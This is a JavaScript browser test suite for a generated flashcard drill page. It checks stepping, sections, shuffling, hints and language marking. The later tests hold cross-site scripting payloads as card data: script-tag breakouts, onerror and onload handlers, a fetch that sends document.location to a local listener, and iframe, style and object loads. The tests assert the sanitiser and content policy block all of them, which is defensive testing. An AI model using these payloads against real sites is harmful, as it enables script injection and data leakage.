// Opens the builder's browser page in headless Chromium and drills it through its buttons.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { createServer } from 'node:http';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { pathToFileURL } from 'node:url';
import { launchChromium } from './launch_chromium.mjs';

const maker = process.env.BROWSER_PAGE_MAKER;
const dataFolder = process.env.BROWSER_PAGE_DATA;
const NBSP = '\u00a0';

let browser;
let folder;

before(async () => {
  assert.ok(maker && dataFolder, 'BROWSER_PAGE_MAKER and BROWSER_PAGE_DATA must be set');
  folder = mkdtempSync(path.join(tmpdir(), 'browser-page-'));
  browser = await launchChromium();
});

after(async () => {
  await browser?.close();
  if (folder) rmSync(folder, { recursive: true, force: true });
});

// A plain UTF-8 quiz, question first: card k (from 0) is "question k" / "answer k".
function writeNumberedQuiz(count) {
  let text = 'QAU Numbered\n\n';
  for (let k = 0; k < count; k++) text += `question ${k}\nanswer ${k}\n`;
  const quiz = path.join(folder, `numbered_${count}.sqa`);
  writeFileSync(quiz, text);
  return quiz;
}

// Writes the page with the builder's writer and opens it; every dialog, script error and
// request is recorded (and a dialog dismissed) so that a test can prove none happened.
async function openPage(quiz, outputName, languages = []) {
  execFileSync(maker, [quiz, folder, outputName, ...languages]);
  const page = await browser.newPage();
  const dialogs = [];
  const errors = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    dialog.dismiss();
  });
  page.on('pageerror', (error) => errors.push(error.message));
  // Every request but the page's own: the page must never load or send anything.
  const url = pathToFileURL(path.join(folder, `${outputName}.html`)).href;
  const requests = [];
  page.on('request', (request) => {
    if (request.url() !== url) requests.push(request.url());
  });
  await page.goto(url);
  return { page, dialogs, errors, requests };
}

const view = (page) => page.evaluate(() => {
  const text = (id) => document.getElementById(id).textContent;
  return { status: text('status'), q1: text('q1'), a1: text('a1'), q2: text('q2') };
});
const status = (section, number) =>
  `Section${NBSP}${section}${NBSP}${NBSP}${NBSP}Number${NBSP}${number}`;
// What the page shows at position p of the file order, questions first.
const at = (p, count) => ({
  status: status(Math.floor(p / 10) + 1, p + 1),
  q1: p > 0 ? `question ${p - 1}` : NBSP,
  a1: p > 0 ? `answer ${p - 1}` : NBSP,
  q2: p < count ? `question ${p}` : NBSP,
});

const button = (page, value) => page.locator(`input[type="button"][value="${value}"]`);
const next = (page) => button(page, '    >    ').click();
const back = (page) => button(page, '  <  ').click();
const sectionBack = (page) => button(page, '<<').click();
const sectionOn = (page) => button(page, '>>').click();
const hint = (page) => button(page, 'HINT').click();

describe('a page of 25 cards', () => {
  let page;
  let dialogs;
  let errors;
  before(async () => {
    ({ page, dialogs, errors } = await openPage(writeNumberedQuiz(25), 'drill'));
  });
  after(async () => {
    await page.close();
    assert.deepEqual(errors, []);
    assert.deepEqual(dialogs, []);
  });

  test('steps one card on and back, never past either end', async () => {
    await page.reload();
    assert.deepEqual(await view(page), at(0, 25));
    await back(page);
    assert.deepEqual(await view(page), at(0, 25));
    await next(page);
    assert.deepEqual(await view(page), at(1, 25));
    await next(page);
    await back(page);
    assert.deepEqual(await view(page), at(1, 25));
  });

  test('steps by sections with << and >>', async () => {
    await page.reload();
    await sectionOn(page);
    assert.deepEqual(await view(page), at(10, 25));
    await sectionOn(page);
    assert.deepEqual(await view(page), at(20, 25));
    await sectionOn(page); // 30 is past the last card: stays
    assert.deepEqual(await view(page), at(20, 25));
    await next(page);
    await next(page);
    await sectionBack(page); // inside a section: to its start
    assert.deepEqual(await view(page), at(20, 25));
    await sectionBack(page); // at a section's start: to the section before
    assert.deepEqual(await view(page), at(10, 25));
    await sectionBack(page);
    await sectionBack(page); // no section before the first
    assert.deepEqual(await view(page), at(0, 25));
  });

  test('reaches the end position, where the next question is empty', async () => {
    await page.reload();
    for (let i = 0; i < 27; i++) await next(page);
    assert.deepEqual(await view(page), at(25, 25));
  });

  test('lists one section per ten cards and jumps from the list and with JUMP', async () => {
    await page.reload();
    const options = await page.locator('#jmp option').evaluateAll((list) =>
      list.map((o) => [o.textContent, o.value]));
    assert.deepEqual(options, [['Section 1', '0'], ['Section 2', '10'], ['Section 3', '20']]);
    await page.selectOption('#jmp', '20');
    assert.deepEqual(await view(page), at(20, 25));
    await next(page);
    await button(page, 'JUMP').click();
    assert.deepEqual(await view(page), at(20, 25));
    await page.selectOption('#jmp', '0');
    assert.deepEqual(await view(page), at(0, 25));
  });

  test('swaps question and answer with the QA button', async () => {
    await page.reload();
    await next(page);
    await page.locator('#qa').click();
    assert.equal(await page.locator('#qa').inputValue(), ' AQ ');
    assert.deepEqual(await view(page),
      { status: status(1, 2), q1: 'answer 0', a1: 'question 0', q2: 'answer 1' });
    await page.locator('#qa').click();
    assert.equal(await page.locator('#qa').inputValue(), ' QA ');
    assert.deepEqual(await view(page), at(1, 25));
  });

  test('marks each line with the language of the side it shows, where the folder declares them',
    async () => {
      const lang = (p) => p.evaluate(() =>
        ['q1', 'a1', 'q2'].map((id) => document.getElementById(id).lang));
      assert.deepEqual(await lang(page), ['', '', ''], 'no declaration, no language');
      const marked = await openPage(writeNumberedQuiz(25), 'languages', ['fr', 'en-GB']);
      await next(marked.page);
      assert.deepEqual(await lang(marked.page), ['fr', 'en-GB', 'fr']);
      await marked.page.locator('#qa').click();
      assert.deepEqual(await view(marked.page),
        { status: status(1, 2), q1: 'answer 0', a1: 'question 0', q2: 'answer 1' });
      assert.deepEqual(await lang(marked.page), ['en-GB', 'fr', 'en-GB']);
      assert.deepEqual(marked.errors, []);
      await marked.page.close();
    });

  test('reveals the next answer four characters at a time until the next step', async () => {
    await page.reload();
    await next(page);
    await hint(page);
    assert.deepEqual(await view(page),
      { status: status(1, 2), q1: '[HINT]', a1: 'answ', q2: 'question 1' });
    await hint(page);
    assert.equal((await view(page)).a1, 'answer 1');
    await next(page);
    assert.deepEqual(await view(page), at(2, 25));
    // With questions and answers swapped the hint shows the next question.
    await page.locator('#qa').click();
    await hint(page);
    assert.equal((await view(page)).a1, 'ques');
    await page.locator('#qa').click();
    // At the end there is no next card: HINT does nothing.
    await page.selectOption('#jmp', '20');
    for (let i = 0; i < 5; i++) await next(page);
    await hint(page);
    assert.deepEqual(await view(page), at(25, 25));
  });
});

describe('shuffling a page of 95 cards', () => {
  const count = 95;
  let page;
  let errors;
  before(async () => {
    ({ page, errors } = await openPage(writeNumberedQuiz(count), 'shuffle'));
  });
  after(async () => {
    await page.close();
    assert.deepEqual(errors, []);
  });

  // Every block of `size` positions from 0 holds exactly its own cards; the end stays last.
  function assertWithinBlocks(order, size) {
    assert.equal(order.length, count + 1);
    assert.equal(order[count], count);
    for (let start = 0; start < count; start += size) {
      const block = order.slice(start, Math.min(start + size, count)).sort((a, b) => a - b);
      const expected = Array.from({ length: block.length }, (_, k) => start + k);
      assert.deepEqual(block, expected, `block from ${start}`);
    }
  }

  test('cycles N, R10, R40, RALL and back to N, keeping cards within their blocks', async () => {
    await page.selectOption('#jmp', '30');
    await next(page);
    await next(page); // position 32
    const identity = Array.from({ length: count + 1 }, (_, k) => k);
    for (const [label, size] of [[' R10 ', 10], [' R40 ', 40], ['RALL', count], ['   N   ', 1]]) {
      await page.locator('#rndm').click();
      assert.equal(await page.locator('#rndm').inputValue(), label);
      const order = await page.evaluate(() => index.slice());
      assertWithinBlocks(order, size);
      if (size === 1) {
        assert.deepEqual(order, identity);
      } else {
        assert.notDeepEqual(order, identity, `${label.trim()} left every card in place`);
      }
      // The position stays; the cards shown follow the new order.
      const shown = await view(page);
      assert.equal(shown.status, status(4, 33));
      assert.equal(shown.q1, `question ${order[31]}`);
      assert.equal(shown.a1, `answer ${order[31]}`);
      assert.equal(shown.q2, `question ${order[32]}`);
    }
  });

  test('the list has ten sections for 95 cards', async () => {
    assert.equal(await page.locator('#jmp option').count(), 10);
  });
});

describe('a page at the card limit', () => {
  test('loads 6001 cards, lists 601 sections and reaches the last position', async () => {
    const count = 6001;
    const { page, errors } = await openPage(writeNumberedQuiz(count), 'limit');
    assert.equal(await page.locator('#jmp option').count(), 601);
    await page.selectOption('#jmp', '6000');
    assert.deepEqual(await view(page), at(6000, count));
    await next(page);
    await next(page);
    assert.deepEqual(await view(page), at(6001, count));
    for (let i = 0; i < 3; i++) await page.locator('#rndm').click();
    assert.equal(await page.locator('#rndm').inputValue(), 'RALL');
    const order = await page.evaluate(() => index.slice().sort((a, b) => a - b));
    assert.deepEqual(order, Array.from({ length: count + 1 }, (_, k) => k));
    await page.close();
    assert.deepEqual(errors, []);
  });
});

describe('a page without cards', () => {
  test('shows empty fields, section 1 number 1, an empty list, and ignores the buttons',
    async () => {
      const { page, dialogs, errors } =
        await openPage(path.join(dataFolder, 'empty.sqa'), 'a<b>"c"');
      const empty = { status: status(1, 1), q1: NBSP, a1: NBSP, q2: NBSP };
      assert.equal(await page.title(), 'a<b>"c"');
      assert.deepEqual(await view(page), empty);
      assert.equal(await page.locator('#jmp option').count(), 0);
      for (const press of [next, back, sectionOn, sectionBack, hint]) {
        await press(page);
        assert.deepEqual(await view(page), empty);
      }
      await page.close();
      assert.deepEqual(errors, []);
      assert.deepEqual(dialogs, []);
    });
});

// The stored texts of a plain UTF-8 or CP1252 quiz file, question first.
function cardsOf(quizFile, encoding) {
  const lines = new TextDecoder(encoding).decode(readFileSync(quizFile)).split('\n').slice(2);
  const cards = [];
  for (let k = 0; k + 1 < lines.length; k += 2) cards.push([lines[k], lines[k + 1]]);
  return cards;
}

// A card text with markup as the page holds it: through the book's card sanitiser, which
// keeps the inline elements and shows any other tag, and a bare '&' or '<', as typed.
const sanitised = new Map([
  ['</script><script>alert(1);window.pwned=1</script>',
    '&lt;/script&gt;&lt;script&gt;alert(1);window.pwned=1&lt;/script&gt;'],
  ['<!--<script>', '&lt;!--&lt;script&gt;'],
  ['a & b', 'a &amp; b'],
  ['x < y', 'x &lt; y'],
]);
const inPage = (text) => sanitised.get(text) ?? text;

describe('hostile card texts', () => {
  test('stay inside their strings, show as text and run nothing', async () => {
    const quiz = path.join(dataFolder, 'hostile_3.sqa');
    const { page, dialogs, errors } = await openPage(quiz, 'Q&A');
    assert.deepEqual(dialogs, []);
    assert.equal(await page.evaluate(() => window.pwned), undefined);
    assert.deepEqual(errors, []);
    assert.equal(await page.title(), 'Q&A');
    const cards = cardsOf(quiz, 'utf-8');
    assert.equal(cards.length, 3);
    const strings = await page.evaluate(() => [strq, stra]);
    assert.deepEqual(strings, [cards.map((c) => inPage(c[0])), cards.map((c) => inPage(c[1]))]);

    // The texts without markup show exactly as stored, the backslashes and quotes included.
    assert.equal((await view(page)).q2, 'say "hi"');
    await next(page);
    assert.equal((await view(page)).a1, 'C:\\temp\\new');
    assert.equal((await view(page)).q2, 'ends in a backslash\\');
    await next(page);
    assert.deepEqual(await view(page), {
      status: status(1, 3),
      q1: 'ends in a backslash\\',
      a1: '</script><script>alert(1);window.pwned=1</script>', // shown as typed
      q2: '\\";window.pwned=1;//',
    });
    await next(page);
    assert.equal((await view(page)).a1, 'one\u2028two\u2029three');

    assert.equal(await page.evaluate(() => window.pwned), undefined);
    assert.deepEqual(dialogs, []);
    assert.deepEqual(errors, []);
    await page.close();
  });

  test('a comment opener in a card does not swallow the rest of the page', async () => {
    const quiz = path.join(dataFolder, 'vocab_10.sqa');
    const { page, dialogs, errors } = await openPage(quiz, 'Übung 日本');
    assert.equal(await page.title(), 'Übung 日本');
    const cards = cardsOf(quiz, 'windows-1252');
    assert.equal(cards.length, 10);
    const strings = await page.evaluate(() => [strq, stra]);
    assert.deepEqual(strings, [cards.map((c) => inPage(c[0])), cards.map((c) => inPage(c[1]))]);
    // The body after the script is still there and works.
    assert.equal(await page.locator('input[type="button"]').count(), 8);
    await next(page);
    assert.deepEqual(await view(page),
      { status: status(1, 2), q1: 'the summer', a1: 'l\'été', q2: 'bold' });
    await next(page);
    assert.equal(await page.locator('#a1 b').textContent(), 'gras');
    assert.deepEqual(dialogs, []);
    assert.deepEqual(errors, []);
    await page.close();
  });
});

describe('cards that would load or run something', () => {
  // A listener that the cards aim at: it counts every request that reaches it.
  let listener;
  let hits = 0;
  let server = '';
  before(async () => {
    listener = createServer((request, response) => {
      hits += 1;
      response.end();
    });
    await new Promise((resolve) => listener.listen(0, '127.0.0.1', resolve));
    server = `http://127.0.0.1:${listener.address().port}`;
  });
  after(() => new Promise((resolve) => listener.close(resolve)));

  // question, answer: what a quiz folder that someone else wrote may hold.
  const cardsAimedAt = (server) => [
    [`<img src=x onerror="fetch('${server}/'+document.location)">`, `<img src=${server}/i.png>`],
    ['<script>alert(1)</script>', '<svg onload=alert(2)>'],
    [`<iframe src="${server}/f"></iframe>`, `<link rel=stylesheet href=${server}/s.css>`],
    [`<b onmouseover=alert(3) style="background:url(${server}/b)">bold</b>`,
      '<a href="javascript:alert(4)">link</a>'],
    [`<style>@import url(${server}/s.css);</style>`, `<object data=${server}/o></object>`],
    [`<video src=${server}/v autoplay></video>`, '<body onload=alert(5)>'],
    ['<ruby>\u6f22<rt>kan</rt></ruby>', '<ruby>x</ruby>'],
  ];
  const kept = new Set(['B', 'I', 'U', 'S', 'EM', 'STRONG', 'SMALL', 'MARK', 'SUP', 'SUB', 'BR',
    'SPAN', 'RUBY', 'RT', 'RP']);

  test('load nothing, open no dialog, show as typed, and the drill still steps', async () => {
    const cards = cardsAimedAt(server);
    // What a card shows: its kept elements as formatting, everything else as typed.
    const shown = (text) => ({
      [cards[3][0]]: 'bold',
      [cards[6][0]]: '\u6f22kan',
    }[text] ?? text);
    let quiz = 'QAU Hostile\n\n';
    for (const [question, answer] of cards) quiz += `${question}\n${answer}\n`;
    const file = path.join(folder, 'loaders.sqa');
    writeFileSync(file, quiz);
    const { page, dialogs, errors, requests } = await openPage(file, 'loaders');
    const fields = () => page.evaluate(() => ['q1', 'a1', 'q2'].map((id) => {
      const elements = [...document.querySelectorAll(`#${id} *`)];
      return { text: document.getElementById(id).textContent,
        elements: elements.map((e) => e.tagName),
        attributes: elements.reduce((n, e) => n + e.attributes.length, 0) };
    }));
    for (let p = 0; p <= cards.length; p++) {
      const [q1, a1, q2] = await fields();
      assert.equal(q2.text, p < cards.length ? shown(cards[p][0]) : NBSP, `next at ${p}`);
      if (p > 0) {
        assert.equal(q1.text, shown(cards[p - 1][0]), `question at ${p}`);
        assert.equal(a1.text, shown(cards[p - 1][1]), `answer at ${p}`);
      }
      for (const field of [q1, a1, q2]) {
        assert.ok(field.elements.every((name) => kept.has(name)), field.elements.join());
        assert.equal(field.attributes, 0);
      }
      await page.locator('#q1').hover();
      await next(page);
    }
    assert.equal((await view(page)).status, status(1, cards.length + 1));
    await page.waitForTimeout(200);
    assert.deepEqual(requests, []);
    assert.equal(hits, 0);
    assert.deepEqual(dialogs, []);
    assert.deepEqual(errors, []);
    await page.close();
  });

  // Chromium reports a request that the policy stops, but nothing reaches the listener.
  test("the page's own policy blocks a load even if markup got through", async () => {
    const { page } = await openPage(writeNumberedQuiz(1), 'policy');
    const blocked = await page.evaluate((url) => new Promise((resolve) => {
      document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective));
      document.getElementById('q1').innerHTML = `<img src="${url}/p.png">`;
    }), server);
    assert.equal(blocked, 'img-src');
    await page.waitForTimeout(200);
    assert.equal(hits, 0);
    await page.close();
  });
});
